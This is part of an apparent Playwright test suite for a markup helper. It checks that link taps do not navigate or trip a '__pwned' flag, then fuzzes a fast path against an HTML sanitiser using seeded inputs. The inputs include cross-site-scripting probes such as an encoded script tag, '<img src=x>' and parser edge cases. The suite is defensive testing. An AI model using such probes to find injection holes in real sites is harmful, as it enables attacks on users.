  // A reload or a navigation would discard this mark, so finding it at the end proves that the
  // page stayed the same document through all the taps.
  await page.evaluate(() => Object.assign(window, { __sameDocument: true }));
  // Returns the calls recorded since the last look and empties the list, so each expectation below
  // covers just the clicks made after the one before it.
  const opened = () =>
    page.evaluate(() => (window as unknown as { __opened: unknown[][] }).__opened.splice(0));

  await card.getByText('web').click();
  expect(await opened()).toEqual([['https://u.edu/p?a=1&b=2', '_blank', '']]);
  await card.getByText('mail').click();
  // The mail request reaches the listener some time after the click, hence the polling. The array
  // is not emptied, so the last line of the test can show that no later tap sent a second mail.
  await expect.poll(() => mails).toEqual(['mailto:prensa@u.edu']);
  // Neither click is checked on the spot: anything they open would appear in the next reading of
  // the recorder, ahead of the two addresses expected there.
  for (const inert of ['rel', 'js']) await card.getByText(inert).click();
  // A link inside the title opens its own address, not the item's as well.
  await card.getByText('el titular').click();
  // The position near the top left corner lands on the word before the inner link, so the title's
  // own link is hit. A click at the default centre could fall on the inner link instead.
  await card.locator('[id="materia"] > a').click({ position: { x: 2, y: 2 } });
  expect(await opened()).toEqual([
    ['https://u.edu/titular', '_blank', ''],
    ['https://u.edu/noticia', '_blank', ''],
  ]);

  // Gives a late navigation or script time to happen, since the checks after it expect that
  // nothing did.
  await page.waitForTimeout(200);
  expect(page.url()).toMatch(/\/app\.html$/);
  expect(await page.evaluate(() => (window as { __sameDocument?: boolean }).__sameDocument)).toBe(true);
  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
  expect(mails).toEqual(['mailto:prensa@u.edu']);
});

/** The markup helper as a classic script that defines window.tesmoraMarkup, for a bare page. */
async function markupScript(): Promise<string> {
  // The bundle is built in memory and without the project's Vite configuration, so nothing is
  // written to disk. The iife format assigns the module's exports to one global of the given name,
  // which page.evaluate can then reach. One result comes back per format, and a single format is
  // asked for.
  const built = (await build({
    configFile: false,
    logLevel: 'warn',
    build: {
      write: false,
      minify: false,
      lib: {
        entry: resolve(import.meta.dirname, '../../www/korservices/helpers/markup.ts'),
        formats: ['iife'],
        name: 'tesmoraMarkup',
      },
    },
  })) as Rolldown.RolldownOutput[];
  return built[0].output[0].code;
}

/** Every text of a value, however deep. */
const texts = (value: unknown): string[] =>
  typeof value === 'string'
    ? [value]
    : value && typeof value === 'object'
      ? Object.values(value).flatMap(texts)
      : [];

// Pieces of markup that a generated value strings together: mostly what the simple way takes,
// and beside it what it must leave to the sanitiser.
const SIMPLE_PIECES = ['b', 'strong', 'i', 'em', 'u', 's', 'code', 'br', 'span', 'p', 'div'].flatMap((t) => [
  `<${t}>`,
  `</${t}>`,
]);
/**
 * Much of this is text that an HTML parser does not keep as written: a carriage return becomes a
 * line feed, a zero reference becomes the replacement character, and "&not" is decoded even
 * without its semicolon. A quick way that copied such text unchanged would differ from the
 * sanitiser, which is what these pieces are meant to bring out.
 */
const TEXT_PIECES = [
  'Hola',
  'x',
  ' ',
  '  ',
  '\n',
  '\t',
  '\r\n',
  '\r',
  '\f',
  '\0',
  '\u0001',
  '\v',
  '\u00a0',
  '\u2028',
  '\ufeff',
].concat([
  '&amp;',
  '&lt;b&gt;',
  '&nbsp;',
  '&iacute;',
  '&not',
  '&notin;',
  '&#0;',
  '&#13;',
  '&#x3C;script&#x3E;',
  '&',
  '>',
  'Hora ini:<br>08:00',
]);
/**
 * Near misses of the simple tags come first, with a space, a slash, capitals or an attribute.
 * After them come elements for which the parser has rules of its own, such as tables, raw text and
 * foreign content, and then comments and stray tags that are never closed.
 */
const OTHER_PIECES = [
  '<',
  '< b>',
  '<b >',
  '<b/>',
  '<br/>',
  '<B>',
  '</B>',
  '<b class="x">',
  '<a>',
  '</a>',
  '<big>',
].concat(
  [
    '<h1>',
    '<sub>',
    '<table>',
    '<td>',
    '<tr>',
    '</table>',
    '<ul>',
    '<li>',
    '<pre>',
    '<form>',
    '</form>',
    '<template>',
  ],
  [
    '<textarea>',
    '<title>',
    '<style>',
    '<select>',
    '<svg>',
    '<math>',
    '<noscript>',
    '<plaintext>',
    '<xmp>',
    '<!-- c -->',
  ],
  [
    '<!--',
    '-->',
    '<?x>',
    '<!x>',
    '</x>',
    '<x>',
    '<html>',
    '<body>',
    '</body>',
    '</p >',
    '</br>',
    '<img src=x>',
  ],
);

/** `count` values from a seeded generator, so that a failure can be had again. */
function generated(count: number, seed = 20261228): string[] {
  // The whole sequence follows from the seed and from the order of the draws. A value takes one
  // draw for its length and two for each piece, so an additional draw anywhere shifts all the
  // values after it, and a longer or shorter piece list changes what is picked.
  let state = seed;
  const random = () => {
    // The bitwise or keeps the state a 32-bit integer; without it the sum would grow until a
    // double could no longer hold it exactly.
    state = (state + 0x6d2b79f5) | 0;
    let t = Math.imul(state ^ (state >>> 15), 1 | state);
    t = (t + Math.imul(t ^ (t >>> 7), 61 | t)) ^ t;
    // The unsigned shift removes the sign and the division by 2 to the 32nd gives a number from 0
    // up to but not including 1. pick relies on that: with the 22 simple pieces its index runs
    // from 0 to 21.
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
  const pick = (list: string[]) => list[Math.floor(random() * list.length)];
  return Array.from({ length: count }, () => {
    let value = '';
    // The length is drawn once, in the loop's initialiser, and runs from 1 to 12 pieces.
    for (let n = 1 + Math.floor(random() * 12); n > 0; n--) {
      const r = random();
      // A piece is simple in 55 of 100 draws, text in 40 and something else in 5. The last share
      // is small because one such piece can take the whole value off the simple way: even so, a
      // value of twelve pieces contains one with a chance of about 46 in 100.
      value += pick(r < 0.55 ? SIMPLE_PIECES : r < 0.95 ? TEXT_PIECES : OTHER_PIECES);
    }
    return value;
  });
}

test('markup takes the simple way only where the sanitiser would keep it as the parser reads it', async ({
  page,
}) => {
  test.setTimeout(60_000);
  await page.setContent('<!doctype html><title>markup</title><div id="box"></div>');
  await page.addScriptTag({ content: await markupScript() });
  // Besides the demo replies and the hostile rows, the expected results of the sanitiser are fed
  // in again, so its own serialised output is also compared on both ways.
  const fixed = [
    ...texts(demoData()),
    ...ROWS.map((r) => r.markup),
    ...cases.map(([, markup]) => markup),
    ...cases.map(([, , kept]) => kept),
  ];
  const values = [...fixed, ...generated(40_000)];
  // All the values are handled in one call, since a round trip to the browser for each of more
  // than forty thousand would be slow. Only the counts and the differences come back.
  const { ways, differ } = await page.evaluate((values) => {
    const m = (
      window as unknown as { tesmoraMarkup: typeof import('../../www/korservices/helpers/markup.ts') }
    ).tesmoraMarkup;
    const ways: Record<string, number> = {};
    const differ: { value: string; shown: string; sanitised: string }[] = [];
    for (const value of values) {
      const way = m.markupWay(value);
      ways[way] = (ways[way] ?? 0) + 1;
      // The whole way in (text, simple or sanitiser) beside the sanitiser's own result.
      const shown = document.createElement('div');
      m.setMarkup(shown, value);
      const sanitised = document.createElement('div');
      // isEqualNode compares attributes as well, so a class that setMarkup leaves on its element
      // is copied over and only the content decides.
      sanitised.className = shown.className;
      sanitised.append(m.sanitize(value));
      // This is stricter than comparing innerHTML: one text node and the same text split in two
      // are unequal although they serialise alike. The two strings recorded for a difference can
      // therefore look identical.
      if (!shown.isEqualNode(sanitised))
        differ.push({ value, shown: shown.innerHTML, sanitised: sanitised.innerHTML });
    }
    return { ways, differ };
  }, values);
  // Written ahead of the assertion, which would otherwise end the test first. The full list stays
  // readable in the test's output folder.
  if (differ.length) writeFileSync(test.info().outputPath('differ.json'), JSON.stringify(differ, null, 1));
  expect(differ).toEqual([]);
  // The generated values reach every way, the simple one some ten thousand times.
  expect(ways.simple).toBeGreaterThan(9000);
  expect(ways.sanitiser).toBeGreaterThan(1000);
  expect(ways.text).toBeGreaterThan(500);
  // Equal results are not enough for the hostile rows: they may not be classed as simple even
  // where the outcome would match. Being classed as text is accepted, which leaves room for rows
  // that consist of one long word.
  const hostile = await page.evaluate(
    (rows) =>
      rows.filter(
        (markup) =>
          (window as unknown as { tesmoraMarkup: { markupWay(m: string): string } }).tesmoraMarkup.markupWay(
            markup,
          ) === 'simple',
      ),
    ROWS.filter((r) => r.hostile).map((r) => r.markup),
  );
  expect(hostile).toEqual([]);
});
